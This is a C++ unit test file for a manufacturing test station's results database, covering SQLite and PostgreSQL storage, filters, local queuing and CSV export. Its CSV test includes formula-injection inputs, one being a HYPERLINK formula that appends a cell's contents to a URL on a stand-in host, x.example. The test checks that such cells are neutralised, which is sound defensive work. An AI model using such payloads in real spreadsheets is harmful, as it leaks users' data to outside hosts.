// The results database: runs stored with their rule rows, listed through the filters, kept in the
// local queue while the database cannot be reached and sent later; SQLite files and a real
// PostgreSQL server the test starts itself.

#include <gtest/gtest.h>

#include <QFile>
#include <QSqlQuery>
#include <QTemporaryDir>
#include <QVariant>

#include <fmt/format.h>

#include <atomic>
#include <cstdlib>
#include <functional>
#include <thread>

#include "postgres_server.h"
#include "station/results_database.h"

namespace {

// Builds a run with two rules in a fixed order, voltage floor then clean packets, which rule_rows
// reads back by position. Each call draws a fresh uid, so repeated calls for the same unit still
// make distinct runs.
RunRecord run_of(const std::string& dut, bool passed, const std::string& started_at = "2026-12-17T01:02:03Z") {
    RunRecord run;
    run.uid = new_run_uid();
    run.started_at = started_at;
    run.station = "bench-3";
    run.dut = dut;
    run.plan = "5 W basic";
    run.operator_name = "Li";
    run.tester_serial = "QT2412000017";
    run.firmware = "V2.13";
    run.passed = passed;
    run.duration_s = 60;
    run.report_path = "/data/" + dut + "/report.pdf";
    run.session_path = "/data/" + dut;
    RuleResult floor;
    floor.name = "voltage floor";
    // A failing run measures 4.6 against the 4.75 V floor and first fails at 33.3 s; a passing run
    // leaves first_failure_s unset, which rule_rows prints as "-".
    floor.state = passed ? RuleState::Passed : RuleState::Failed;
    floor.measured = passed ? 4.9 : 4.6;
    floor.limit_text = "min voltage >= 4.75 V";
    if (!passed) floor.first_failure_s = 33.3;
    RuleResult clean;
    clean.name = "clean packets";
    clean.state = RuleState::Passed;
    clean.measured = 0;
    clean.limit_text = "no checksum errors";
    run.rules = {floor, clean};
    return run;
}

ResultsTarget target(const std::string& text) { return ResultsTarget::parse(text); }

// The rule rows of the run with that unit, as "rule passed measured first_failure".
std::vector<std::string> rule_rows(const ResultsTarget& where, const std::string& dut) {
    // Opens its own connection to the target, so runs still waiting in the local queue do not show
    // up here.
    SqlConnection connection(where);
    QSqlQuery query(connection.db());
    query.prepare("SELECT rule, rule_results.passed, measured, limit_text, first_failure_s FROM rule_results "
                  "JOIN runs ON runs.id = rule_results.run_id WHERE dut = ? ORDER BY position");
    query.addBindValue(QString::fromStdString(dut));
    EXPECT_TRUE(query.exec());
    std::vector<std::string> rows;
    // Fields are joined with single spaces, so the failing SN-002 floor row reads "voltage floor
    // fail 4.6 min voltage >= 4.75 V 33.3".
    while (query.next())
        rows.push_back(query.value(0).toString().toStdString() + " " + (query.value(1).toBool() ? "pass" : "fail") + " " +
                       query.value(2).toString().toStdString() + " " + query.value(3).toString().toStdString() + " " +
                       (query.value(4).isNull() ? "-" : query.value(4).toString().toStdString()));
    return rows;
}

// What every database must do, whichever kind it is.
void check_store_and_list(ResultsDatabase& results) {
    // SN-001 starts one second before SN-002's day and X_%-1 on the day after it, so both the
    // ordering check and the date filter have exactly one right answer.
    ASSERT_EQ(results.record(run_of("SN-001", true, "2026-12-16T23:59:59Z")), ResultsDatabase::Outcome::Stored);
    ASSERT_EQ(results.record(run_of("SN-002", false)), ResultsDatabase::Outcome::Stored);
    ASSERT_EQ(results.record(run_of("X_%-1", true, "2026-12-18T08:00:00Z")), ResultsDatabase::Outcome::Stored);

    // An empty filter lists every run, newest start first: X_%-1, SN-002, SN-001.
    const auto all = results.runs({});
    ASSERT_EQ(all.size(), 3u);
    EXPECT_EQ(all[0].dut, "X_%-1");  // newest first
    EXPECT_EQ(all[1].dut, "SN-002");
    EXPECT_FALSE(all[1].passed);
    EXPECT_EQ(all[1].station, "bench-3");
    EXPECT_EQ(all[1].operator_name, "Li");
    EXPECT_EQ(all[1].duration_s, 60);
    EXPECT_EQ(all[1].report_path, "/data/SN-002/report.pdf");

    // The units listed with one filter set.
    const auto duts = [&](const std::function<void(RunFilter&)>& set) {
        RunFilter f;
        set(f);
        std::vector<std::string> names;
        for (const StoredRun& r : results.runs(f)) names.push_back(r.dut);
        return names;
    };
    EXPECT_EQ(duts([](RunFilter& f) { f.dut = "SN-"; }), (std::vector<std::string>{"SN-002", "SN-001"}));
    // _ and % are SQL LIKE wildcards; only X_%-1 contains them as characters, so any other result
    // means they were read as patterns.
    EXPECT_EQ(duts([](RunFilter& f) { f.dut = "_%"; }), std::vector<std::string>{"X_%-1"});  // taken literally
    EXPECT_EQ(duts([](RunFilter& f) { f.passed = false; }), std::vector<std::string>{"SN-002"});
    // Equal from and to dates cover that whole day: SN-001 falls one second before it and X_%-1
    // the day after, leaving only SN-002.
    EXPECT_EQ(duts([](RunFilter& f) { f.from_date = f.to_date = "2026-12-17"; }), std::vector<std::string>{"SN-002"});
    EXPECT_EQ(duts([](RunFilter& f) { f.plan = "other"; }), std::vector<std::string>{});
    // Three runs share the plan, but it is listed once.
    EXPECT_EQ(results.plan_names(), std::vector<std::string>{"5 W basic"});

    // Checks that rule rows are stored in the run's rule order, with NULL for an unset first
    // failure.
    EXPECT_EQ(rule_rows(results.target(), "SN-002"),
              (std::vector<std::string>{"voltage floor fail 4.6 min voltage >= 4.75 V 33.3",
                                        "clean packets pass 0 no checksum errors -"}));
}

class ResultsDatabaseTest : public testing::Test {
protected:
    std::string path(const char* name) const { return (_dir.path() + "/" + name).toStdString(); }
    QTemporaryDir _dir;
};

TEST_F(ResultsDatabaseTest, SqliteFileStoresAndLists) {
    // Target and local file are the same path here; a direct store leaves nothing queued.
    ResultsDatabase results(target(path("results.db")), path("results.db"));
    check_store_and_list(results);
    EXPECT_EQ(results.unsent_count(), 0u);
}

// Stations (or a station and its Results window) sharing one file that none of them has made yet:
// every run reaches it, none fails on the other's lock.
TEST_F(ResultsDatabaseTest, WritersSharingANewFileAllStoreTheirRuns) {
    const std::string file = path("line.db");
    // 4 stations × 5 runs = 20 runs expected. The threads start together against a file none of
    // them has made, so their first writes race to create it.
    constexpr int STATIONS = 4;
    constexpr int RUNS = 5;
    std::vector<std::thread> stations;
    std::atomic<int> stored{0};
    for (int s = 0; s < STATIONS; ++s)
        stations.emplace_back([&, s] {
            ResultsDatabase results(target(file), file);
            for (int r = 0; r < RUNS; ++r) {
                try {
                    // A ResultsError is reported and the loop goes on, so one failed write does
                    // not hide whether the others got through.
                    if (results.record(run_of(fmt::format("SN-{}-{}", s, r), true)) == ResultsDatabase::Outcome::Stored)
                        ++stored;
                } catch (const ResultsError& e) {
                    ADD_FAILURE() << e.what();
                }
                results.runs({});  // a Results window reading between the writes
            }
        });
    for (std::thread& t : stations) t.join();
    // Only Stored outcomes are counted, so a run that was queued instead brings the total below
    // 20.
    EXPECT_EQ(stored, STATIONS * RUNS);
    // A fresh ResultsDatabase counts the rows that actually reached the file, apart from what the
    // writers reported.
    EXPECT_EQ(ResultsDatabase(target(file), file).runs({}).size(), std::size_t{STATIONS * RUNS});
}

TEST_F(ResultsDatabaseTest, UnreachableFileQueuesLocallyAndSendsLater) {
    const std::string shared = path("share/line.db");  // its folder is not there yet
    // The second argument is the local queue file, kept apart from the target.
    ResultsDatabase results(target(shared), path("results.db"));
    const RunRecord run = run_of("SN-7", true);
    // The target's folder is missing, so the run goes to the local queue and the reason goes to
    // last_error.
    EXPECT_EQ(results.record(run), ResultsDatabase::Outcome::Queued);
    EXPECT_FALSE(results.last_error().empty());
    EXPECT_EQ(results.unsent_count(), 1u);
    // send_queued returns how many runs it delivered: zero while the folder is still missing, and
    // the run stays queued.
    EXPECT_EQ(results.send_queued(), 0u);
    EXPECT_EQ(results.unsent_count(), 1u);

    ASSERT_TRUE(QDir().mkpath(_dir.path() + "/share"));
    EXPECT_EQ(results.send_queued(), 1u);
    EXPECT_EQ(results.unsent_count(), 0u);
    ASSERT_EQ(results.runs({}).size(), 1u);
    EXPECT_EQ(rule_rows(results.target(), "SN-7").size(), 2u);
}

TEST_F(ResultsDatabaseTest, LocalFileThatFailsIsAnError) {
    // Target and local file are the same path, so a missing folder leaves nowhere to queue; record
    // throws instead of returning Queued.
    ResultsDatabase results(target(path("none/results.db")), path("none/results.db"));
    EXPECT_THROW(results.record(run_of("SN-1", true)), ResultsError);
}

TEST_F(ResultsDatabaseTest, NewerSchemaIsLeftAlone) {
    {
        SqlConnection connection(target(path("new.db")));
        // Sets version 2 by hand, one above the version 1 this program names in its message.
        QSqlQuery(connection.db()).exec("CREATE TABLE schema_version (version INTEGER NOT NULL)");
        QSqlQuery(connection.db()).exec("INSERT INTO schema_version VALUES (2)");
    }
    ResultsDatabase results(target(path("new.db")), path("results.db"));
    try {
        // Reading refuses the newer tables with ResultsError; reaching FAIL means they were
        // accepted.
        results.runs({});
        FAIL() << "accepted";
    } catch (const ResultsError& e) {
        EXPECT_STREQ(e.what(), "the results database has tables of version 2, newer than this program's 1; update the program");
    }
    // Writing does not throw: the target counts as unreachable and the run is queued in the
    // separate local file.
    EXPECT_EQ(results.record(run_of("SN-1", true)), ResultsDatabase::Outcome::Queued);
}

TEST(ResultsTarget, AddressesAndTheirMistakes) {
    const ResultsTarget pg = ResultsTarget::parse("postgresql://line@db.example:6543/results");
    EXPECT_EQ(pg.kind, ResultsTarget::Kind::Postgres);
    EXPECT_EQ(pg.user, "line");
    EXPECT_EQ(pg.host, "db.example");
    EXPECT_EQ(pg.port, 6543);
    EXPECT_EQ(pg.database, "results");
    EXPECT_EQ(pg.text(), "postgresql://line@db.example:6543/results");
    // Both scheme spellings are accepted, and an address without a port gets 5432.
    EXPECT_EQ(ResultsTarget::parse("postgres://h/d").port, 5432);
    EXPECT_EQ(ResultsTarget::parse("out/results.db").sqlite_file, "out/results.db");

    // Each bad address comes with its exact message. The message for the password case echoes the
    // address with the password removed.
    const std::pair<const char*, const char*> bad[] = {
        {"postgresql://line:hunter2@db/results",
         "results database postgresql://line@db/results: a password in the address would be stored in clear; give it in "
         "PGPASSWORD or ~/.pgpass"},
        {"postgresql://line@db", "results database postgresql://line@db: name one database after the host "
                                 "(postgresql://user@host/database)"},
        {"postgresql:///results", "results database postgresql:///results: the host is missing"},
        {"postgresql://db/results?sslmode=disable", "results database postgresql://db/results?sslmode=disable: the address takes no options"},
    };
    for (const auto& [text, message] : bad) {
        try {
            ResultsTarget::parse(text);
            ADD_FAILURE() << text;
        } catch (const ResultsError& e) {
            EXPECT_STREQ(e.what(), message);
        }
    }
}

// Cells with commas or quotes are quoted, with inner quotes doubled. Cells starting with =, +, -,
// @ or a tab get a leading apostrophe, and a carriage return needs both. SN=1 stays as it is,
// because only the first character counts.
TEST(ResultsCsv, QuotesWhatNeedsItAndDisarmsFormulas) {
    const std::string header = "id,started_at,station,dut,plan,operator,passed,duration_s,report_path,session_path\n";
    struct Case {
        const char* dut;
        const char* cell;
    };
    const Case cases[] = {
        {"SN-0001", "SN-0001"},
        {"SN,\"7\"", "\"SN,\"\"7\"\"\""},
        {"=HYPERLINK(\"http://x.example/?\"&A1,\"open\")", "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"open\"\")\""},
        {"=1+2", "'=1+2"},
        {"+1", "'+1"},
        {"-5", "'-5"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"\t=1", "'\t=1"},
        {"\r=1", "\"'\r=1\""},
        {"SN=1", "SN=1"},
    };
    for (const Case& c : cases) {
        StoredRun r;
        r.id = 4;
        r.started_at = "2026-12-17T01:02:03Z";
        r.station = "bench";
        r.dut = c.dut;
        r.plan = "5 W basic";
        r.passed = true;
        r.duration_s = 60;
        // Unset fields become empty cells, passed is written as 1, and duration_s gets three
        // decimals, so 60 becomes 60.000.
        EXPECT_EQ(runs_csv({r}), header + "4,2026-12-17T01:02:03Z,bench," + c.cell + ",5 W basic,,1,60.000,,\n") << c.dut;
    }
    // Numbers stay numbers: a negative duration is written bare, not as text.
    StoredRun negative;
    negative.id = -1;
    negative.duration_s = -2.5;
    // id -1 and duration -2.5 get no apostrophe, and passed false becomes 0.
    EXPECT_EQ(runs_csv({negative}), header + "-1,,,,,,0,-2.500,,\n");
}

// PGPASSWORD for the length of a test.
class PasswordEnvironment {
public:
    // setenv with overwrite 1 replaces any PGPASSWORD already set, and the destructor unsets it so
    // later tests start without one.
    explicit PasswordEnvironment(const char* password) { set(password); }
    ~PasswordEnvironment() { unsetenv("PGPASSWORD"); }
    void set(const char* password) { setenv("PGPASSWORD", password, 1); }
};

class PostgresResultsTest : public ResultsDatabaseTest {
protected:
    // A test is skipped when no install is found. The server sits in an optional so it is built
    // only after that check, and it is stopped when the fixture is destroyed.
    void SetUp() override {
        std::string why_not;
        const auto bin = PostgresServer::bin_dir(why_not);
        if (!bin) GTEST_SKIP() << why_not;
        // A failing initdb or pg_ctl throws std::runtime_error here, which fails the test with the
        // tool's output.
        _server.emplace(*bin);
    }
    std::optional<PostgresServer> _server;
};

TEST_F(PostgresResultsTest, StoresAndListsLikeSqlite) {
    PasswordEnvironment password(PostgresServer::PASSWORD);
    // The URL carries no password, so it can only come from PGPASSWORD.
    ResultsDatabase results(target(_server->url()), path("results.db"));
    check_store_and_list(results);
}

TEST_F(PostgresResultsTest, UnreachableServerQueuesAndSendsOnceBack) {
    PasswordEnvironment password(PostgresServer::PASSWORD);
    ResultsDatabase results(target(_server->url()), path("results.db"));
    ASSERT_EQ(results.record(run_of("SN-1", true)), ResultsDatabase::Outcome::Stored);

    _server->stop();
    // With the server stopped, writes are queued, but reading has no fallback and throws.
    EXPECT_EQ(results.record(run_of("SN-2", false)), ResultsDatabase::Outcome::Queued);
    EXPECT_EQ(results.record(run_of("SN-3", true)), ResultsDatabase::Outcome::Queued);
    EXPECT_EQ(results.unsent_count(), 2u);
    EXPECT_THROW(results.runs({}), ResultsError);

    // A wrong password is a database that cannot be reached as well.
    _server->start();
    // The server restarts on the same port and data, but now sees a wrong password; nothing is
    // delivered and last_error names the password problem.
    password.set("wrong");
    EXPECT_EQ(results.send_queued(), 0u);
    EXPECT_NE(results.last_error().find("password"), std::string::npos) << results.last_error();

    password.set(PostgresServer::PASSWORD);
    // With the right password, one call delivers both queued runs, leaving three runs on the
    // server.
    EXPECT_EQ(results.send_queued(), 2u);
    EXPECT_EQ(results.unsent_count(), 0u);
    const auto runs = results.runs({});
    ASSERT_EQ(runs.size(), 3u);
    EXPECT_EQ(rule_rows(results.target(), "SN-2").front(), "voltage floor fail 4.6 min voltage >= 4.75 V 33.3");

    // The password reached the server from the environment only, never our files.
    QFile local(QString::fromStdString(path("results.db")));
    ASSERT_TRUE(local.open(QIODevice::ReadOnly));
    EXPECT_FALSE(local.readAll().contains(PostgresServer::PASSWORD));
}

}  // namespace
